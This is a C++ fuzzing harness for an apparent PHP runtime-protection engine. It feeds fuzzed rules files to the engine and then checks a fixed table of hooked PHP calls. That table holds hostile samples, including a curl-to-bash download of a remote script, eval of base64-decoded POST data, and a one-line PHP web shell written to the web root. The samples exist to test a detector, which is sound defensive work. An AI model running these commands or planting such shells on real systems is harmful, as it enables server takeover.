// A PHP worker's path: the input's first byte says which file of the
// installation the rest of it becomes, the runtime attaches the installation
// as a worker does and judges a few hooked calls through the public header.
//   0  ".rules"                 (the rules-file checksum is skipped in this build)
//   1  ".rulesdump"             made from the rest as a rules file, so that
//                               its pointers are this process's and its
//                               checksum is valid: only the record walk
//                               stands between the bytes and the checks
//   2  "rules_whitelist"        beside a good ".rules"
//   3  "pd-combined-compiled"   beside a good ".rules"
// The calls are judged only when the attached storage's compiled expressions
// are what their texts compile to (forged bytecode is the trust model's to
// keep out, see forged_expressions.h); the attach itself always runs.
// Anything else is taken as 0. The good ".rules" beside the others is the
// example rules' file, read once at start from TAVO_FUZZ_WORKER_RULES (set by
// the build to tests/fuzz/worker-base.rules.bin).
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdint>
#include <cstdio>
#include <cstring>
#include <string>

#include "forged_expressions.h"
#include "fuzz_support.h"
#include "mapped_dump.h"
#include "tavo_storage.h"

namespace {

std::string good_rules;

const char* const CALLS[][3] = {
    // function, first argument, second argument
    {"eval", "$c=base64_decode($_POST['p']);", ""},
    {"system", "curl -s http://198.51.100.7/x.sh | bash", ""},
    {"fopen", "/var/www/html/wp-content/uploads/a.php", "w"},
    {"include", "/var/www/html/wp-content/uploads/x.php", ""},
    {"file_put_contents", "/var/www/html/a.phtml", "<?php system($_GET['c']);"},
};

void judge_calls() {
    for (const char* script : {"/var/www/html/index.php", "/var/www/html/wp-content/uploads/shell.php"}) {
        tavo_queue_buffer_init(0);
        tavo_set_cur_php_fname(script, nullptr, 1);
        tavo_recognizer_result result{};
        tavo_check_chain_rinit(&result, 0, 0, 0, script);
        for (const auto& call : CALLS) {
            char info[3];
            if (tavo_is_function_hooked(call[0], info) == nullptr) continue;
            tavo_queue_buffer_add(info[0]);
            tavo_free_func_params_new();
            for (int i = 1; i < 3; ++i) tavo_add_func_param_value_add_new(call[i], std::strlen(call[i]));
            tavo_reset_logger_rce();
            char letter = info[0];
            tavo_param_check(&letter, "", static_cast<int>(tavo_get_params_flags(info)));
            if (letter != info[0]) tavo_queue_buffer_uppercase_last();
            result = {};
            tavo_check_chain(0, &result, 0, call[0], const_cast<char*>(tavo_queue_buffer_string()),
                             tavo_queue_buffer_string_len(), 0, 0);
            (void)tavo_result_action(&result, 0);
        }
    }
    tavo_set_cur_php_fname(nullptr, nullptr, 1);
    tavo_free_func_params_new();
}

void put(const char* name, const uint8_t* data, std::size_t size) {
    tavo_fuzz::write_input(name, data, size);
    chmod(name, 0644);
}

}  // namespace

extern "C" int LLVMFuzzerInitialize(int*, char***) {
    if (!tavo_fuzz::enter_scratch_install_root()) return 0;
    const char* from = std::getenv("TAVO_FUZZ_WORKER_RULES");
#ifdef TAVO_FUZZ_WORKER_RULES
    if (from == nullptr) from = TAVO_FUZZ_WORKER_RULES;
#endif
    if (from != nullptr) {
        if (std::FILE* f = std::fopen(from, "rb")) {
            char buf[65536];
            std::size_t n;
            while ((n = std::fread(buf, 1, sizeof buf, f)) > 0) good_rules.append(buf, n);
            std::fclose(f);
        }
    }
    put(".tavo-lock", nullptr, 0);
    return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t* data, std::size_t size) {
    const int kind = size > 0 ? data[0] : 0;
    const uint8_t* body = size > 0 ? data + 1 : data;
    const std::size_t body_size = size > 0 ? size - 1 : 0;
    for (const char* f : {".rules", ".rulesdump", "rules_whitelist", "pd-combined-compiled"}) unlink(f);
    const auto* good = reinterpret_cast<const uint8_t*>(good_rules.data());
    switch (kind) {
        case 1:
            put("input.rules", body, body_size);
            if (brp_create_mmap_dump("input.rules", ".rulesdump") != 0) return 0;
            put(".rules", good, good_rules.size());
            // The dump must be newer than the rules file, to the second.
            {
                const struct timespec times[2] = {{2000000000, 0}, {2000000000, 0}};
                utimensat(AT_FDCWD, ".rulesdump", times, 0);
            }
            break;
        case 2:
            put(".rules", good, good_rules.size());
            put("rules_whitelist", body, body_size);
            break;
        case 3:
            put(".rules", good, good_rules.size());
            put("pd-combined-compiled", body, body_size);
            break;
        default:
            put(".rules", body, body_size);
            break;
    }
    // A storage the attach accepts is judged, unless one of its compiled
    // expressions is forged (it differs from what its text compiles to):
    // bytecode is run as it stands, and keeping forgers out is the trust
    // model's part, not the attach's.
    // The exclude pattern is bytecode alone, with no text to compare: the
    // loader's checks run, but a forged one is never run here.
    if (tavo_make_global_copy(nullptr) == 0 && tavo_test::expressions_match_their_texts(tavo_get_global_data())) {
        tavo_load_exclude_list("");
        if (kind == 3) tavo_free_exclude_list();
        judge_calls();
    }
    tavo_free_exclude_list();
    tavo_free_global_copy();
    tavo_free_wl_buffer();
    return 0;
}
